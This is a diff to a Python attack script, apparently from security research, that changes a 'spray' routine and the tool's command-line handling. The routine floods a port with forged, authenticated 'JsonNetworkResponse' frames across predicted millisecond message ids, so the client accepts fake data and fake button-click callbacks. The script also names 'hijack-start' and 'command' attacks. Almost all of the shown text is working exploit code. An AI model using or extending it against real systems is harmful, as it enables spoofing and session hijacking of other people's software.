@@ -122,9 +122,10 @@ def ready() -> None:
     print("ready", flush=True)
 
 
-def spray(port: int, key: bytes, seconds: float) -> dict:
-    """Sprays reply and callback names around the millisecond clock at the port: a one-row
-    table as every reply, a click for every callback id."""
+def spray(port: int, key: bytes, seconds: float, back_ms: int = 20) -> dict:
+    """Sprays reply and callback names around the millisecond clock at the port, from
+    `back_ms` ago to 100 ms ahead: a one-row table as every reply, a click for every callback
+    id (a button's id is the millisecond it was added)."""
     forged = reply_envelope({"Success": True},
                             {"GetDataResponse": [{"name": "x", "type": "Float", "data": [666]}]})
     refused = frames = 0
@@ -140,8 +141,10 @@ def spray(port: int, key: bytes, seconds: float) -> dict:
             # Ids are the millisecond of the command: the ones just issued and about to be.
             try:
                 for _ in range(100):
+                    if time.monotonic() >= deadline:
+                        break
                     now = int(time.time() * 1000)
-                    for message_id in range(now - 20, now + 100):
+                    for message_id in range(now - back_ms, now + 100):
                         line.sock.sendall(line.frame(f"JsonNetworkResponse:{message_id}", forged))
                         frames += line.authenticated
             except OSError:
@@ -281,7 +284,7 @@ def main() -> None:
     attack, key_given, *arguments = sys.argv[1:]
     key, how = key_from(key_given)
     if attack == "spray":
-        result = spray(int(arguments[0]), key, float(arguments[1]))
+        result = spray(int(arguments[0]), key, float(arguments[1]), *map(int, arguments[2:3]))
     elif attack == "hijack-start":
         result = hijack_start(key, float(arguments[0]), int(arguments[1]))
     elif attack == "command":
